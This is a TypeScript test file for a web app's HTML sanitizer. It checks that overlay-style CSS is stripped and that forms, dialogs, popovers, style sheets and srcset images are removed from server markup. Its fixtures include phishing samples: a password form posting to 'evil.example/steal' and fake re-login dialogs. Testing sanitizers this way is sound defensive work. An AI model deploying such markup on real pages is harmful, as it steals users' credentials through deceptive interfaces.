/*
 * Checks the sanitizer in two settings. The style rules are tried by calling keepInFlow directly
 * on elements of the test's own document. The whole of sanitizeMarkup is bundled into a script,
 * loaded into a Chromium page and called there through a global, and the DOM it leaves is read
 * back. The browser cases share one page, opened before the first and closed after the last.
 */
import type { Browser, Page } from 'playwright-core'
import { chromium } from 'playwright-core'
import { build } from 'vite'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { findChromium } from '../../e2e/harness'
import { keepInFlow } from './sanitize'

/**
 * Sets the style as an attribute because keepInFlow skips an element that has none. A null result
 * means the attribute itself was removed, not merely emptied.
 */
function styleAfter(style: string): string | null {
  const element = document.createElement('div')
  element.setAttribute('style', style)
  keepInFlow(element)
  return element.getAttribute('style')
}

describe('keepInFlow', () => {
  // A shorthand is judged by its longhands, so "margin: 0 0 0 -10px" loses margin-left and keeps
  // the other three sides. No calc is worked out: "calc(10px - 720px)" goes because of its opening
  // parenthesis, which the rule takes as possibly negative. The parenthesis in "rgb(51, 51, 51)"
  // does no harm, since color is not among the properties tested for a negative value.
  it.each([
    { style: 'position: fixed; inset: 0; background: white', kept: ['background'], dropped: ['position'] },
    { style: 'position:absolute;top:0;left:0;width:100vw', kept: ['width'], dropped: ['position'] },
    { style: 'position: sticky; top: 0; color: red', kept: ['color'], dropped: ['position'] },
    { style: 'POSITION: FIXED !important; font-size: 18px', kept: ['font-size'], dropped: ['position'] },
    { style: 'z-index: 9999; color: rgb(51, 51, 51)', kept: ['color'], dropped: ['z-index'] },
    { style: 'position: relative; color: blue', kept: ['position', 'color'], dropped: [] },
    { style: 'position: relative; top: -700px; color: blue', kept: ['position', 'color'], dropped: ['top'] },
    { style: 'inset: 0; left: 10px', kept: [], dropped: ['inset', 'left'] },
    { style: 'margin-top: -700px; font-weight: bold', kept: ['font-weight'], dropped: ['margin-top'] },
    { style: 'margin: 0 0 0 -10px', kept: ['margin-top', 'margin-right', 'margin-bottom'], dropped: ['margin-left'] },
    { style: 'margin-top: calc(10px - 720px); margin-bottom: 12px', kept: ['margin-bottom'], dropped: ['margin-top'] },
    { style: 'margin: 0 auto; text-align: center', kept: ['margin', 'text-align'], dropped: [] },
    { style: 'transform: translateY(-700px); translate: 0 -700px; scale: 3; rotate: 90deg', kept: [], dropped: ['transform', 'translate', 'scale', 'rotate'] },
    { style: 'text-shadow: 0 -700px 0 #000; box-shadow: 0 -700px 0 500px #fff; color: #333', kept: ['color'], dropped: ['text-shadow', 'box-shadow'] },
    { style: 'outline: 900px solid white; filter: drop-shadow(0 -700px 0 white)', kept: [], dropped: ['outline', 'filter'] },
    { style: 'min-width: 2000px; width: 80%; height: 120px', kept: ['width', 'height'], dropped: ['min-width'] },
    { style: 'text-indent: -9999px; letter-spacing: -40px; line-height: 2', kept: ['line-height'], dropped: ['text-indent', 'letter-spacing'] },
    { style: 'text-indent: 2em; letter-spacing: 1px', kept: ['text-indent', 'letter-spacing'], dropped: [] },
    { style: 'vertical-align: 700px', kept: [], dropped: ['vertical-align'] },
    { style: 'vertical-align: middle; float: left', kept: ['vertical-align', 'float'], dropped: [] },
    { style: 'position: relative; inset-block-start: -700px; inset-inline-end: 0; color: red', kept: ['position', 'color'], dropped: ['inset-block-start', 'inset-inline-end'] },
    { style: 'offset-path: path("M 0 0 L 0 -700"); offset-distance: 100%; offset-rotate: 0deg; color: red', kept: ['color'], dropped: ['offset-path', 'offset-distance', 'offset-rotate'] },
    { style: 'border-image-source: linear-gradient(white, white); border-image-outset: 700px; border-image-slice: 1; border-width: 1px', kept: ['border-width'], dropped: ['border-image-source', 'border-image-outset', 'border-image-slice'] },
  ])('keeps $kept and drops $dropped of "$style"', ({ style, kept, dropped }) => {
    const left = styleAfter(style) ?? ''
    for (const name of kept)
      expect(left).toContain(`${name}:`)
    // The name must stand at the start or after a space or semicolon, so "top" is not found inside
    // "margin-top". The optional suffix also catches longhands, so a dropped "outline" must leave
    // no "outline-color" either.
    for (const name of dropped)
      expect(left).not.toMatch(new RegExp(`(^|[; ])${name}(-[a-z]+)*:`))
  })

  it('removes a style left empty and leaves elements without one alone', () => {
    // Both properties are dropped, which leaves no style text, so the attribute goes too.
    expect(styleAfter('position: fixed; z-index: 10')).toBeNull()
    const plain = document.createElement('p')
    keepInFlow(plain)
    expect(plain.hasAttribute('style')).toBe(false)
  })
})

// DOMPurify does not run in happy-dom, so the whole sanitizer is built and run in Chromium.
describe('sanitizeMarkup', () => {
  let browser: Browser | undefined
  let page: Page | undefined

  beforeAll(async () => {
    // Nothing is written to disk, and the project's own Vite config is not read. The iife format
    // puts the exports on a global named Sanitizer, which the page calls below, so the two names
    // must stay the same.
    const built = await build({ configFile: false, logLevel: 'silent', build: { write: false, minify: false, lib: { entry: 'src/ui/sanitize.ts', formats: ['iife'], name: 'Sanitizer', fileName: 'sanitizer' } } })
    // Vite's build may return one result or an array of them, and its type also allows a watcher,
    // which has no output.
    const [output] = Array.isArray(built) ? built : [built]
    const code = output && 'output' in output ? output.output[0].code : ''
    browser = await chromium.launch({ executablePath: findChromium() })
    page = await browser.newPage()
    // The script's global lasts as long as the page does, and no case navigates, so loading it
    // once is enough.
    await page.addScriptTag({ content: code })
  })
  afterAll(async () => {
    // The browser is still undefined if the build or the launch failed.
    await browser?.close()
  })

  /** What is left of markup once sanitized, and drawn into a page. */
  function drawn(html: string) {
    if (!page)
      throw new Error('no page')
    // The callback is serialized and runs inside the page, where nothing from this scope exists,
    // so the markup has to travel as an argument.
    return page.evaluate((markup) => {
      const box = document.createElement('div')
      box.innerHTML = (window as unknown as { Sanitizer: { sanitizeMarkup: (html: string) => string } }).Sanitizer.sanitizeMarkup(markup)
      return { html: box.innerHTML, text: box.textContent }
    }, html)
  }

  // Here `left` is the pattern that must not be found afterwards. It looks for tags and attributes
  // only, so a control's text may remain.
  it.each([
    { case: 'a form with its controls', html: '<form action="https://evil.example/steal"><input name="pwd" type="password"><select><optgroup><option>1</option></optgroup></select><textarea></textarea><button>登录</button></form>', left: /<(?:form|input|select|optgroup|option|textarea|button)\b/ },
    { case: 'a list of choices and a dialog', html: '<input list="l"><datalist id="l"><option>1</option></datalist><dialog open>请重新登录</dialog>', left: /<(?:input|datalist|option|dialog)\b/ },
    { case: 'a style sheet', html: '<style>.app-header { display: none }</style>', left: /<style\b/ },
    { case: 'a picture with a set of sources', html: '<img src="https://school.example/a.png" srcset="https://evil.example/b.png 1x">', left: /srcset/ },
    { case: 'a popover and what opens it', html: '<div id="p" popover>请重新登录</div><span popovertarget="p" popovertargetaction="show">x</span>', left: /popover/ },
  ])('takes $case out of server markup', async ({ html, left }) => {
    const { html: kept } = await drawn(`<p>正文</p>${html}`)
    // The paragraph proves that the markup came through, since an empty result would pass the next
    // check as well.
    expect(kept).toContain('<p>正文</p>')
    expect(kept).not.toMatch(left)
  })

  it('keeps a plain picture and the text\'s formatting', async () => {
    // The style comes back exactly as written, without an added semicolon, because keepInFlow
    // changes the attribute only when it drops something.
    expect((await drawn('<p style="color: red">正文<img src="https://school.example/a.png"></p>')).html).toBe('<p style="color: red">正文<img src="https://school.example/a.png"></p>')
  })
})
